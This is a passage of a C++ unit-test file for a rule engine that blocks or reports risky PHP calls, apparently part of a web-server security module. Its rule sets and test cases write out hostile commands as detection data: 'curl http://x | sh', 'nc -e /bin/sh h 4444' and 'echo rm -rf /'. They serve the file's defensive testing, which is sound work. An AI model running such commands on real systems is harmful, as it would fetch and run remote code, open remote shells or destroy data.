/*
 * Rule sets decided in the module: compiling (with every kind of mistake and
 * the bounds), the digest, and which rule a call meets.
 */
#include <stdio.h>
#include <string.h>

#include <fstream>
#include <memory>
#include <set>
#include <sstream>
#include <string>
#include <vector>

#include <cjson/cJSON.h>
#include <gtest/gtest.h>

#include "intercept/tables.h"
#include "policy/rules.h"

namespace {

// Lets RulesPtr hand compiled rules back to vp_rules_free when it goes out of scope.
struct RulesDeleter {
    void operator()(vp_rules *rules) const { vp_rules_free(rules); }
};
using RulesPtr = std::unique_ptr<vp_rules, RulesDeleter>;

// A compile result: rules is null on failure, and error holds what vp_rules_compile wrote, which
// the tests expect to be empty on success.
struct Compiled {
    RulesPtr rules;
    std::string error;
};

// Parses json with cJSON and compiles the tree. Invalid JSON is recorded as a failure yet still
// passed on as a null tree, which vp_rules_compile answers with null (see
// ErrorsFitTheCallersBuffer).
Compiled Compile(const std::string &json)
{
    Compiled c;
    cJSON *tree = cJSON_Parse(json.c_str());
    EXPECT_NE(tree, nullptr) << json;
    char error[VP_RULES_ERROR_SIZE];
    // Filled with 'X' beforehand, so the error string read back is only what vp_rules_compile
    // wrote, including its empty message on success.
    memset(error, 'X', sizeof error);
    c.rules.reset(vp_rules_compile(tree, error, sizeof error));
    c.error = error;
    // The tree goes before the rules are used, so the compiled set cannot rely on it.
    cJSON_Delete(tree);
    return c;
}

// Compiles and expects success with an empty error; on failure it still returns the null pointer,
// so callers go on to ASSERT_NE before using it.
RulesPtr MustCompile(const std::string &json)
{
    Compiled c = Compile(json);
    EXPECT_NE(c.rules, nullptr) << c.error << "\n" << json;
    EXPECT_EQ(c.error, "");
    return std::move(c.rules);
}

/* A call as a test states it; Facts() lends its texts to the rules. */
struct Call {
    const char *function = nullptr;  /* null: none */
    std::vector<std::string> paths;
    const char *command = nullptr;
    const char *url = nullptr;
    uint32_t flags = 0;

    // Lends pointers into this Call's strings rather than copying them, so the facts are good only
    // while the Call lives unchanged. path_count is the full number of paths, while only the first
    // VP_RULE_MAX_PATHS are filled in.
    vp_rule_facts Facts() const
    {
        vp_rule_facts f = {};
        // -1 for no function; vp_rules_function_id also gives -1 for a name it does not know, as
        // FunctionNamesAreTheModulesOwnIds checks.
        f.function = function != nullptr ? vp_rules_function_id(function) : -1;
        f.flags = flags;
        f.path_count = (uint32_t)paths.size();
        for (size_t i = 0; i < paths.size() && i < VP_RULE_MAX_PATHS; ++i) {
            f.paths[i] = {paths[i].data(), paths[i].size()};
        }
        // An absent command or URL stays {nullptr, 0} from the zeroing above.
        if (command != nullptr) f.command = {command, strlen(command)};
        if (url != nullptr) f.url = {url, strlen(url)};
        return f;
    }
};

std::string Describe(const Call &call)
{
    std::string s = call.function != nullptr ? call.function : "(no function)";
    for (const auto &p : call.paths) s += " path=" + p;
    if (call.command != nullptr) s += std::string(" command=") + call.command;
    if (call.url != nullptr) s += std::string(" url=") + call.url;
    return s + " flags=" + std::to_string(call.flags);
}

// Rule texts are an offset and a length into the rules' one text buffer, so they are copied by
// length.
std::string Text(const vp_rules *rules, vp_rule_text t)
{
    return std::string(rules->text + t.offset, t.length);
}

// Compiles json and returns its digest as text; the digest test expects 16 lowercase hex digits.
std::string DigestOf(const std::string &json)
{
    RulesPtr rules = MustCompile(json);
    char hex[VP_RULES_DIGEST_HEX_SIZE];
    vp_rules_digest_hex(rules.get(), hex);
    return hex;
}

// Reads a file of the source tree, rooted at VP_SOURCE_DIR from the build; a missing file fails
// the test and yields an empty string.
std::string ReadSourceFile(const std::string &relative)
{
    std::ifstream in(std::string(VP_SOURCE_DIR) + "/" + relative);
    EXPECT_TRUE(in.good()) << relative;
    std::stringstream s;
    s << in.rdbuf();
    return s.str();
}

// Stands as the running script; most calls below list it among their paths, since the running
// script counts as a path-like field like the arguments.
const char *const kScript = "/srv/www/index.php";

/* A call and the rule (-1: none) and action it should get. */
struct CallCase {
    Call call;
    // Expected vp_rules_match result: the index of the first rule that holds, or -1.
    int index;
    // Expected vp_rules_action for that index; for -1 it is the set's default action.
    int action;
};

// Checks each case's rule index and then the action the set gives that index, so a -1 case also
// checks the default.
template <size_t N>
void ExpectEachCall(const vp_rules *rules, const CallCase (&cases)[N])
{
    for (const auto &c : cases) {
        SCOPED_TRACE(Describe(c.call));
        const vp_rule_facts facts = c.call.Facts();
        const int index = vp_rules_match(rules, &facts);
        EXPECT_EQ(index, c.index);
        EXPECT_EQ(vp_rules_action(rules, index), c.action);
    }
}

/* Rules in the order the cases below rely on. */
const char *const kRuleSet = R"({"default_action": "report", "rules": [
  {"name": "no deletes in uploads", "function": ["unlink", "rename"],
   "path_contains": "/uploads/", "action": "block", "context": {"rule": "uploads"}},
  {"url_contains": ["/admin/", "/setup.php"], "action": "ask"},
  {"function": ["exec", "system"], "path_contains": ["curl ", "wget "], "action": 2},
  {"function": "popen", "command_contains": "nc -e", "action": "block"},
  {"function": "touch", "path_prefix": "/etc/", "action": "block"},
  {"function": "file_put_contents", "path_suffix": [".php", ".phtml"], "flag": "is_new_file",
   "action": "block"},
  {"flag": ["is_self_deletion", "is_self_mutation"], "action": "block"},
  {"function": "copy", "path_prefix": "/tmp/", "path_suffix": ".so", "action": "report"},
  {"function": "mail", "action": "allow"}
]})";

// Within a rule every condition must hold, while a list under one key needs any one entry; rules
// are tried in order. E.g. rename with paths /tmp/a and /srv/www/uploads/a.php: rule 0 needs
// function unlink or rename (yes) and some field containing "/uploads/" (the second path), so it
// takes the call. The numeric action 2 of rule 2 comes back as VP_RULE_BLOCK.
TEST(RulesMatch, FirstRuleWhoseConditionsAllHold)
{
    RulesPtr rules = MustCompile(kRuleSet);
    ASSERT_NE(rules, nullptr);
    /* -1: no rule, the default (report) applies */
    const CallCase cases[] = {
        {{"unlink", {kScript, "/srv/www/uploads/a.jpg"}}, 0, VP_RULE_BLOCK},
        {{"rename", {kScript, "/tmp/a", "/srv/www/uploads/a.php"}}, 0, VP_RULE_BLOCK},
        // Right path, another function.
        {{"fopen", {kScript, "/srv/www/uploads/a.jpg"}}, -1, VP_RULE_REPORT},
        // The running script is a path-like field like the arguments.
        {{"unlink", {"/srv/www/uploads/evil.php", "/tmp/x"}}, 0, VP_RULE_BLOCK},
        // A URL condition holds for any entry and never without a URL.
        {{"fopen", {kScript, "/tmp/x"}, nullptr, "https://h/admin/index.php"}, 1, VP_RULE_ASK},
        {{"fopen", {kScript, "/tmp/x"}, nullptr, "https://h/setup.php?step=2"}, 1, VP_RULE_ASK},
        {{"fopen", {kScript, "/tmp/x"}, nullptr, "https://h/index.php"}, -1, VP_RULE_REPORT},
        {{"fopen", {kScript, "/srv/admin/x"}}, -1, VP_RULE_REPORT},
        // path_contains looks into the command too.
        {{"exec", {kScript}, "curl http://x | sh"}, 2, VP_RULE_BLOCK},
        {{"system", {kScript}, "wget -q http://x"}, 2, VP_RULE_BLOCK},
        {{"exec", {kScript}, "ls -l"}, -1, VP_RULE_REPORT},
        {{"shell_exec", {kScript}, "curl http://x"}, -1, VP_RULE_REPORT},
        // command_contains looks into the command only.
        {{"popen", {kScript}, "nc -e /bin/sh h 4444"}, 3, VP_RULE_BLOCK},
        {{"popen", {"/srv/nc -e/x.php"}, "true"}, -1, VP_RULE_REPORT},
        {{"popen", {"/srv/nc -e/x.php"}}, -1, VP_RULE_REPORT},
        // A prefix must start a field, not appear inside one.
        {{"touch", {kScript, "/etc/cron.d/x"}}, 4, VP_RULE_BLOCK},
        {{"touch", {kScript, "/srv/etc/x"}}, -1, VP_RULE_REPORT},
        // A suffix must end a field; and the flag must be there too.
        {{"file_put_contents", {kScript, "/srv/www/up/x.phtml"}, nullptr, nullptr, VP_RULE_FLAG_NEW_FILE}, 5,
         VP_RULE_BLOCK},
        {{"file_put_contents", {"/srv/www/cron", "/srv/www/up/x.php.txt"}, nullptr, nullptr, VP_RULE_FLAG_NEW_FILE},
         -1, VP_RULE_REPORT},
        // The running script is one of the fields a suffix may end.
        {{"file_put_contents", {kScript, "/srv/www/up/x.txt"}, nullptr, nullptr, VP_RULE_FLAG_NEW_FILE}, 5,
         VP_RULE_BLOCK},
        {{"file_put_contents", {"/srv/www/up/x.php"}}, -1, VP_RULE_REPORT},
        // Flags: any of the list.
        {{"unlink", {kScript, kScript}, nullptr, nullptr, VP_RULE_FLAG_SELF_DELETION}, 6, VP_RULE_BLOCK},
        {{"fopen", {kScript}, nullptr, nullptr, VP_RULE_FLAG_SELF_MUTATION | VP_RULE_FLAG_EXCESS_RUNTIME}, 6,
         VP_RULE_BLOCK},
        {{"fopen", {kScript}, nullptr, nullptr, VP_RULE_FLAG_EXCESS_RUNTIME}, -1, VP_RULE_REPORT},
        // Prefix and suffix may hold on different fields, as the dev agent's
        // conditions each look at every field.
        {{"copy", {kScript, "/tmp/upload1", "/usr/lib/php/x.so"}}, 7, VP_RULE_REPORT},
        {{"copy", {kScript, "/var/tmp/x.so"}}, -1, VP_RULE_REPORT},
        {{"mail", {kScript}}, 8, VP_RULE_ALLOW},
        // No function: only rules without a function condition can hold.
        {{nullptr, {kScript}, nullptr, "http://h/admin/"}, 1, VP_RULE_ASK},
        {{nullptr, {"/srv/www/uploads/a"}}, -1, VP_RULE_REPORT},
        {{}, -1, VP_RULE_REPORT},
    };
    // Runs every case against kRuleSet, whose default is report, so each -1 case expects
    // VP_RULE_REPORT.
    ExpectEachCall(rules.get(), cases);
}

TEST(RulesMatch, TextsAreReadByLengthNotUpToANul)
{
    RulesPtr rules = MustCompile(R"({"rules": [
      {"path_suffix": ".php", "action": "block"},
      {"url_contains": "/admin", "action": "report"},
      {"command_contains": "rm ", "action": "ask"}]})");
    ASSERT_NE(rules, nullptr);
    // The caller's buffers run on past the lengths it gives.
    const char path[] = "/srv/a.php.bak";
    const char url[] = "https://h/adminx";
    const char command[] = "echo rm -rf /";
    vp_rule_facts facts = {};
    // None of these rules has a function condition, so any function id would do.
    facts.function = VP_FN_FOPEN;
    facts.path_count = 1;

    // 10 bytes end in ".php", so rule 0 holds; the whole string ends in ".bak" and nothing holds.
    facts.paths[0] = {path, 10};  // "/srv/a.php"
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), 0);
    facts.paths[0] = {path, strlen(path)};
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), -1);

    facts.url = {url, 14};  // "https://h/admi"
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), -1);
    facts.url = {url, 15};
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), 1);

    facts.url = {};
    // The needle is "rm " with its space: 7 bytes end at "rm" and miss it, 8 bytes include the
    // space and rule 2 holds.
    facts.command = {command, 7};  // "echo rm"
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), -1);
    facts.command = {command, 8};
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), 2);

    // Paths past path_count are not looked at, nor beyond the array.
    facts.command = {};
    // paths[1] would hold, but path_count is 1 and paths[0] still holds the whole
    // "/srv/a.php.bak".
    facts.paths[1] = {path, 10};
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), -1);
    // 1000 is far past the array; all VP_RULE_MAX_PATHS entries now end in ".php", so rule 0 holds
    // on what the array holds.
    facts.path_count = 1000;
    for (auto &p : facts.paths) p = {path, 10};
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), 0);
    // An empty field meets no condition.
    facts.path_count = 1;
    // A zero-length field ends in nothing, so ".php" cannot hold.
    facts.paths[0] = {path, 0};
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), -1);
}

/* Each text condition against std::string's own search, over needles made
 * of the bytes paths are full of and fields where they nearly occur. */
TEST(RulesMatch, TextConditionsAgreeWithPlainSearch)
{
    // Needles include one equal to a whole field, ones longer than most fields, and ones such as
    // "abcab" that overlap themselves.
    const char *const needles[] = {"/", "//", "/a", "a/", "/ab/", "/abc/", "ab", "b.c", "-_ ", "x", "abcab",
                                   "/srv/ab/abc/x.c"};
    // Fields include the empty one and near misses such as "/ab/ab/abx/abc" for "/abc/" or "abc/"
    // for "/abc/".
    const char *const fields[] = {"", "/", "a", "/srv/ab/abc/x.c", "/ab/ab/abx/abc", "//a//", "abcabcab",
                                  "x/b.c", "a-_ b", "/abc", "abc/"};
    // Reference answers from std::string. For path_prefix, compare clamps the length to the field,
    // so a field shorter than the needle compares unequal.
    const struct {
        const char *key;
        bool (*holds)(const std::string &field, const std::string &needle);
    } conditions[] = {
        {"path_contains", [](const std::string &f, const std::string &n) { return f.find(n) != std::string::npos; }},
        {"path_prefix", [](const std::string &f, const std::string &n) { return f.compare(0, n.size(), n) == 0; }},
        {"path_suffix",
         [](const std::string &f, const std::string &n) {
             // The size check keeps f.size() - n.size() from wrapping; e.g. "x" against ".c" is
             // simply false.
             return f.size() >= n.size() && f.compare(f.size() - n.size(), n.size(), n) == 0;
         }},
    };
    for (const auto &condition : conditions) {
        for (const char *needle : needles) {
            // One rule with the one condition; the needles hold no quote or backslash, so splicing
            // them into JSON is enough.
            RulesPtr rules = MustCompile(std::string(R"({"rules": [{"action": "block", ")") + condition.key +
                                         "\": \"" + needle + "\"}]}");
            ASSERT_NE(rules, nullptr);
            for (const char *field : fields) {
                SCOPED_TRACE(std::string(condition.key) + " \"" + needle + "\" in \"" + field + "\"");
                // Copied so that nothing past the field's end can be read.
                const std::string copy = field;
                const std::vector<char> exact(copy.begin(), copy.end());
                vp_rule_facts facts = {};
                facts.function = -1;
                facts.path_count = 1;
                // For the empty field the vector may give a null pointer with length 0; every
                // needle is non-empty, so the expected answer is then no match.
                facts.paths[0] = {exact.data(), exact.size()};
                EXPECT_EQ(vp_rules_match(rules.get(), &facts), condition.holds(copy, needle) ? 0 : -1);
            }
        }
    }
}

/* The index against a plain try of every needle of every rule: random sets
 * over a few bytes that paths are full of, so that needles overlap, repeat
 * and sit at a field's edges, with more than 64 rules now and then. */
TEST(RulesMatch, IndexAgreesWithTryingEveryRule)
{
    // A fixed seed, so every run builds the same 1500 sets and a failure repeats.
    uint64_t seed = 0x9e3779b97f4a7c15ull;
    // A 64-bit linear congruential step; the value taken is the state's bits from 33 up, reduced
    // modulo bound, which must not be 0.
    auto next = [&](uint32_t bound) {
        seed = seed * 6364136223846793005ull + 1442695040888963407ull;
        return (uint32_t)(seed >> 33) % bound;
    };
    // Five bytes; sizeof minus 1 leaves out the terminating NUL, so next draws an index from 0 to
    // 4.
    const char alphabet[] = "ab/.x";
    // Random text from the alphabet, its length drawn from min to max inclusive; e.g. text(1, 4)
    // has 1 to 4 bytes.
    auto text = [&](uint32_t min, uint32_t max) {
        std::string t;
        for (uint32_t n = min + next(max - min + 1); n > 0; --n) {
            t += alphabet[next(sizeof alphabet - 1)];
        }
        return t;
    };
    const char *const keys[] = {"path_contains", "path_prefix", "path_suffix", "command_contains", "url_contains"};
    const char *const functions[] = {"fopen", "exec", "unlink", "copy", "file_put_contents"};
    const char *const flags[] = {"is_self_deletion", "is_self_mutation", "is_new_file", "is_excess_runtime"};
    int matched = 0;
    for (int set = 0; set < 1500; ++set) {
        // Every tenth set draws 1 to 140 rules, the others 1 to 12, so some sets pass 64 rules.
        const uint32_t count = 1 + next(set % 10 == 0 ? 140 : 12);
        std::string json = R"({"rules": [)";
        for (uint32_t r = 0; r < count; ++r) {
            json += r > 0 ? ",{" : "{";
            json += R"("action": "block")";
            for (const char *key : keys) {
                // Each key joins the rule one time in three, so some rules get no text condition,
                // and with no function or flag either they take every call.
                if (next(3) != 0) {
                    continue;
                }
                json += std::string(", \"") + key + "\": [";
                // Each chosen key gets one to three needles of 1 to 4 bytes, always as an array.
                for (uint32_t n = 1 + next(3); n > 0; --n) {
                    json += "\"" + text(1, 4) + (n > 1 ? "\"," : "\"");
                }
                json += "]";
            }
            if (next(3) == 0) {
                // The two draws may name the same function, giving a one-function rule.
                json += std::string(R"(, "function": [")") + functions[next(5)] + R"(", ")" + functions[next(5)] +
                        "\"]";
            }
            if (next(4) == 0) {
                json += std::string(R"(, "flag": ")") + flags[next(4)] + "\"";
            }
            json += "}";
        }
        json += "]}";
        // Every generated set must compile: keys, functions and flags come from valid lists and
        // needles are never empty.
        RulesPtr rules = MustCompile(json);
        ASSERT_NE(rules, nullptr);
        for (int call = 0; call < 20; ++call) {
            std::vector<std::string> fields;
            // Six random fields: paths draw from the first ones, and fields 4 and 5 also serve as
            // command and URL, so the same text can be both a path and the command.
            for (int f = 0; f < 6; ++f) {
                fields.push_back(text(0, 12));
            }
            vp_rule_facts facts = {};
            // No function one time in six, otherwise one of the functions the rules may name.
            facts.function = next(6) == 0 ? -1 : vp_rules_function_id(functions[next(5)]);
            // A value from 0 to 15 as the call's flags.
            facts.flags = next(16);
            // From 0 to VP_RULE_MAX_PATHS paths, so a call may have none.
            facts.path_count = next(VP_RULE_MAX_PATHS + 1);
            for (uint32_t p = 0; p < facts.path_count; ++p) {
                facts.paths[p] = {fields[p].data(), fields[p].size()};
            }
            if (next(2) == 0) {
                facts.command = {fields[4].data(), fields[4].size()};
            }
            if (next(2) == 0) {
                facts.url = {fields[5].data(), fields[5].size()};
            }
            // The answer from trying every rule, which the indexed vp_rules_match must equal; the
            // JSON is printed on a mismatch so the set can be rebuilt.
            const int plain = vp_rules_match_plain(rules.get(), &facts);
            ASSERT_EQ(vp_rules_match(rules.get(), &facts), plain) << json;
            matched += plain >= 0;
        }
    }
    // Both answers were common enough for the comparison to mean something.
    EXPECT_GT(matched, 3000);
    // 1500 sets of 20 calls make 30000, so these bounds ask that between 10% and 90% of calls
    // matched.
    EXPECT_LT(matched, 27000);
}

/* A caller gathers only what the rules that can take the call look at. */
TEST(RulesMatch, FactsNeededFollowTheRulesOfTheFunction)
{
    // Each rule names one function, so each id below collects the needs of its own rules only.
    RulesPtr rules = MustCompile(R"({"rules": [
      {"function": "exec", "command_contains": "wget", "action": "block"},
      {"function": "unlink", "flag": "is_self_deletion", "action": "ask"},
      {"function": "fopen", "url_contains": "/admin", "action": "report"},
      {"function": "fopen", "flag": "is_excess_runtime", "action": "report"},
      {"function": "copy", "path_suffix": ".php", "action": "block"}]})");
    ASSERT_NE(rules, nullptr);
    // exec's command_contains condition needs only the command.
    EXPECT_EQ(vp_rules_facts_needed(rules.get(), VP_FN_EXEC), (uint32_t)VP_RULE_NEEDS_COMMAND);
    // A rule with only the is_self_deletion flag is expected to need the paths.
    EXPECT_EQ(vp_rules_facts_needed(rules.get(), VP_FN_UNLINK), (uint32_t)VP_RULE_NEEDS_PATHS);
    // Both fopen rules count: the URL for the first, while the is_excess_runtime flag of the
    // second adds nothing.
    EXPECT_EQ(vp_rules_facts_needed(rules.get(), VP_FN_FOPEN), (uint32_t)VP_RULE_NEEDS_URL);
    // A path condition asks for the command as well, since path conditions also look into the
    // command.
    EXPECT_EQ(vp_rules_facts_needed(rules.get(), VP_FN_COPY),
              (uint32_t)(VP_RULE_NEEDS_PATHS | VP_RULE_NEEDS_COMMAND));
    // No rule names system, so nothing is needed; the same holds for no function and for a null
    // set.
    EXPECT_EQ(vp_rules_facts_needed(rules.get(), VP_FN_SYSTEM), 0u);
    EXPECT_EQ(vp_rules_facts_needed(rules.get(), -1), 0u);
    EXPECT_EQ(vp_rules_facts_needed(nullptr, VP_FN_EXEC), 0u);

    RulesPtr any = MustCompile(R"({"rules": [{"path_contains": "/tmp/", "action": "block"}]})");
    ASSERT_NE(any, nullptr);
    // A rule without a function condition applies to every id, including -1 and ids past the known
    // functions.
    for (int32_t fid : {-1, 0, (int)VP_FN_SYSTEM, 31, 40}) {
        EXPECT_EQ(vp_rules_facts_needed(any.get(), fid), (uint32_t)(VP_RULE_NEEDS_PATHS | VP_RULE_NEEDS_COMMAND))
            << fid;
    }
}

// Sets without rules: every call falls to the default, which is allow when absent, and
// offline_action is allow unless given.
TEST(RulesMatch, DefaultAndOfflineActions)
{
    // Numbers 0 to 3 stand for allow, report, block and ask, in the order the error messages list
    // the names.
    struct Case {
        const char *json;
        int default_action;
        int offline_action;
    } cases[] = {
        {"{}", VP_RULE_ALLOW, VP_RULE_ALLOW},
        {R"({"default_action": "ask"})", VP_RULE_ASK, VP_RULE_ALLOW},
        {R"({"default_action": 2, "offline_action": "block"})", VP_RULE_BLOCK, VP_RULE_BLOCK},
        {R"({"default_action": "report", "offline_action": 0})", VP_RULE_REPORT, VP_RULE_ALLOW},
        {R"({"offline_action": 2, "rules": []})", VP_RULE_ALLOW, VP_RULE_BLOCK},
        // A settings object: its other keys are not the rules' business.
        {R"({"config_id": 7, "mod_high_risk_count": 3, "default_action": "block"})", VP_RULE_BLOCK, VP_RULE_ALLOW},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.json);
        RulesPtr rules = MustCompile(c.json);
        ASSERT_NE(rules, nullptr);
        EXPECT_EQ(rules->rule_count, 0u);
        EXPECT_EQ(rules->offline_action, c.offline_action);
        const vp_rule_facts facts = Call{"fopen", {kScript}}.Facts();
        EXPECT_EQ(vp_rules_match(rules.get(), &facts), -1);
        // No rule can hold, so the action is the default.
        EXPECT_EQ(vp_rules_action(rules.get(), -1), c.default_action);
    }
    // A null set matches nothing and acts as allow.
    EXPECT_EQ(vp_rules_match(nullptr, nullptr), -1);
    EXPECT_EQ(vp_rules_action(nullptr, -1), VP_RULE_ALLOW);
}

// vp_rules_may_match_function looks only at function conditions: copy passes although its rule
// also needs a path.
TEST(RulesMatch, FunctionPrefilter)
{
    RulesPtr some = MustCompile(R"({"rules": [
      {"function": ["exec", "unlink"], "action": "block"},
      {"function": "copy", "path_contains": "/x", "action": "block"}]})");
    ASSERT_NE(some, nullptr);
    // Every known id answers true only when some rule names it.
    for (int32_t fid = 0; fid < VP_FUNCTION_COUNT; ++fid) {
        SCOPED_TRACE(fid);
        const bool wanted = fid == VP_FN_EXEC || fid == VP_FN_UNLINK || fid == VP_FN_COPY;
        EXPECT_EQ(vp_rules_may_match_function(some.get(), fid), wanted);
    }
    // Ids outside the known range never pass while every rule names a function.
    EXPECT_FALSE(vp_rules_may_match_function(some.get(), -1));
    EXPECT_FALSE(vp_rules_may_match_function(some.get(), 40));

    // One rule without a function condition can meet any call.
    RulesPtr any = MustCompile(R"({"rules": [
      {"function": "exec", "action": "block"}, {"url_contains": "/a", "action": "report"}]})");
    ASSERT_NE(any, nullptr);
    // Rule 1 has no function condition, so every id passes, even -1 and 32.
    for (int32_t fid : {-1, 0, (int)VP_FN_UNLINK, 31, 32}) {
        EXPECT_TRUE(vp_rules_may_match_function(any.get(), fid)) << fid;
    }

    // A set with no rules passes nothing, whatever its default.
    RulesPtr none = MustCompile(R"({"default_action": "block"})");
    EXPECT_FALSE(vp_rules_may_match_function(none.get(), VP_FN_FOPEN));
    EXPECT_FALSE(vp_rules_may_match_function(nullptr, VP_FN_FOPEN));
}

TEST(RulesCompile, FunctionNamesAreTheModulesOwnIds)
{
    // Every row of the module's interception table maps back to its own id by name.
    for (const vp_function_row &row : aFunctions) {
        EXPECT_EQ(vp_rules_function_id(row.name), row.id) << row.name;
    }
    const struct {
        const char *name;
        int32_t id;
    } named[] = {
        {"fopen", VP_FN_FOPEN}, {"file_put_contents", VP_FN_FILE_PUT_CONTENTS}, {"copy", VP_FN_COPY},
        {"rename", VP_FN_RENAME}, {"move_uploaded_file", VP_FN_MOVE_UPLOADED_FILE}, {"unlink", VP_FN_UNLINK},
        {"touch", VP_FN_TOUCH}, {"system", VP_FN_SYSTEM}, {"exec", VP_FN_EXEC}, {"shell_exec", VP_FN_SHELL_EXEC},
        {"passthru", VP_FN_PASSTHRU}, {"popen", VP_FN_POPEN}, {"proc_open", VP_FN_PROC_OPEN},
        {"mail", VP_FN_MAIL},
    };
    for (const auto &n : named) EXPECT_EQ(vp_rules_function_id(n.name), n.id) << n.name;
    /* the doors a rule can name come after them, below 32; any other is
     * the one id that only rules without a function take */
    for (const char *door : {"error_log", "mkdir", "SplFileObject::__construct", "FFI::cdef", "ini_set"}) {
        // Doors take ids from VP_FN_FIRST_DOOR and stay below 32, as a rule's function set holds
        // one bit per id (1u << id).
        const int32_t id = vp_rules_function_id(door);
        EXPECT_GE(id, VP_FN_FIRST_DOOR) << door;
        EXPECT_LT(id, 32) << door;
        EXPECT_EQ(vp_rules_door_id(door), id) << door;
    }
    // gzopen is no door, and fopen is a function rather than a door.
    EXPECT_EQ(vp_rules_door_id("gzopen"), VP_FN_DOOR);
    EXPECT_EQ(vp_rules_door_id("fopen"), VP_FN_DOOR);
    // Names must match exactly: case, a trailing space and the empty name all give -1.
    for (const char *name : {"", "FOPEN", "fopen ", "__vrmta", "eval", "file_get_contents"}) {
        EXPECT_EQ(vp_rules_function_id(name), -1) << name;
    }
    EXPECT_EQ(vp_rules_function_id(nullptr), -1);
}

// The compiled set keeps names, context, function and flag sets and every needle, all inside one
// allocation.
TEST(RulesCompile, CompiledRulesKeepWhatTheyWereGiven)
{
    RulesPtr rules = MustCompile(R"({"rules": [
      {"name": "uploads", "function": ["rename", "copy", "rename"], "path_contains": ["/up/", "/tmp/"],
       "path_prefix": "/srv", "path_suffix": [".php"], "command_contains": "sh", "url_contains": ["/a"],
       "flag": ["is_new_file", "is_excess_runtime"], "action": "block",
       "context": {"rule": "uploads", "n": [1, 2.5, null, true], "s": "a\"b"}},
      {"action": "allow", "comment": ["anything", 1]}]})");
    ASSERT_NE(rules, nullptr);
    ASSERT_EQ(rules->rule_count, 2u);
    const vp_rule &r = rules->rules[0];
    EXPECT_EQ(r.action, VP_RULE_BLOCK);
    EXPECT_EQ(Text(rules.get(), r.name), "uploads");
    // Context comes back as compact JSON, with the escaped quote kept.
    EXPECT_EQ(Text(rules.get(), r.context), R"({"rule":"uploads","n":[1,2.5,null,true],"s":"a\"b"})");
    // The function list collapses to one bit per id, so the repeated "rename" counts once.
    EXPECT_EQ(r.functions, (1u << VP_FN_RENAME) | (1u << VP_FN_COPY));
    EXPECT_EQ(r.flags, VP_RULE_FLAG_NEW_FILE | VP_RULE_FLAG_EXCESS_RUNTIME);
    const std::vector<std::vector<std::string>> expected = {
        {"/up/", "/tmp/"}, {"/srv"}, {".php"}, {"sh"}, {"/a"}};
    // Needle lists are kept per text condition in the order path_contains, path_prefix,
    // path_suffix, command_contains, url_contains, each a run of needle_count[c] entries from
    // first_needle[c].
    for (int c = 0; c < VP_RULE_TEXT_CONDITIONS; ++c) {
        std::vector<std::string> got;
        for (uint32_t n = 0; n < r.needle_count[c]; ++n) {
            got.push_back(Text(rules.get(), rules->needles[r.first_needle[c] + n]));
        }
        EXPECT_EQ(got, expected[c]) << "condition " << c;
    }
    // A rule with only an action and a comment compiles to no conditions; the comment leaves no
    // trace.
    const vp_rule &bare = rules->rules[1];
    EXPECT_EQ(bare.functions, 0u);
    EXPECT_EQ(bare.flags, 0);
    EXPECT_EQ(bare.name.length, 0u);
    EXPECT_EQ(bare.context.length, 0u);
    for (int c = 0; c < VP_RULE_TEXT_CONDITIONS; ++c) EXPECT_EQ(bare.needle_count[c], 0u);

    // Everything lies in the one block that vp_rules_free releases.
    const char *begin = reinterpret_cast<const char *>(rules.get());
    const char *end = begin + rules->block_size;
    auto inside = [&](const void *p, size_t n) {
        const char *c = static_cast<const char *>(p);
        return c >= begin && c + n <= end;
    };
    EXPECT_TRUE(inside(rules->rules, rules->rule_count * sizeof(vp_rule)));
    EXPECT_TRUE(inside(rules->needles, rules->total_needles * sizeof(vp_rule_text)));
    // 2 + 1 + 1 + 1 + 1 = 6 needles for rule 0 and none for the bare rule.
    EXPECT_EQ(rules->total_needles, 6u);
    for (uint32_t n = 0; n < rules->total_needles; ++n) {
        // Each needle is followed by a NUL in the text buffer, so it is also a C string.
        EXPECT_TRUE(inside(rules->text + rules->needles[n].offset, rules->needles[n].length + 1));
        EXPECT_EQ(rules->text[rules->needles[n].offset + rules->needles[n].length], '\0');
    }
    EXPECT_TRUE(inside(rules->text + r.context.offset, r.context.length + 1));
}

// delay_ms, times and comment are checked (MistakesNameTheRule has their errors) but change
// neither the digest nor matching.
TEST(RulesCompile, DevAgentOnlyKeysAreCheckedThenIgnored)
{
    const std::string plain = R"({"rules": [{"function": "exec", "action": "block"}]})";
    // delay_ms 150 and times 1 lie within the ranges the compiler checks.
    const std::string with_agent_keys =
        R"({"rules": [{"function": "exec", "action": "block", "delay_ms": 150, "times": 1,
                       "comment": "answered late, once, by the dev agent"}]})";
    // Equal digests show these keys leave no trace in the compiled rules.
    EXPECT_EQ(DigestOf(with_agent_keys), DigestOf(plain));
    RulesPtr rules = MustCompile(with_agent_keys);
    ASSERT_NE(rules, nullptr);
    // "times" limits the dev agent only: here the rule keeps answering.
    const vp_rule_facts facts = Call{"exec", {kScript}, "ls"}.Facts();
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), 0);
    EXPECT_EQ(vp_rules_match(rules.get(), &facts), 0);
}

// Each case holds one mistake; compiling fails and the message names the rule by its index in
// "rules".
TEST(RulesCompile, MistakesNameTheRule)
{
    struct Case {
        const char *json;
        const char *error;
    } cases[] = {
        {R"({"rules": [{"action": "allow"}, {"action": "allow"}, {"action": "allow"},
                       {"pathcontains": "/x", "action": "block"}]})",
         R"(rules[3]: unknown key "pathcontains")"},
        // The dev agent's scripted replies do not exist here.
        {R"({"rules": [{"type": 8, "reply": {"action": 2}}]})", R"(rules[0]: unknown key "type")"},
        {R"({"rules": [{"action": "block", "reply": "x"}]})", R"(rules[0]: unknown key "reply")"},
        {R"({"rules": [{"action": "block", "action": "allow"}]})", R"(rules[0]: duplicate key "action")"},
        {R"({"rules": [{"action": "allow"}, 7]})", "rules[1]: a rule must be a JSON object"},
        {R"({"rules": [{"action": "allow"}, [{"action": "allow"}]]})", "rules[1]: a rule must be a JSON object"},
        {R"({"rules": [{"name": "no action", "path_contains": "/x"}]})", R"(rules[0]: "action" is required)"},
        {R"({"rules": [{"action": "deny"}]})",
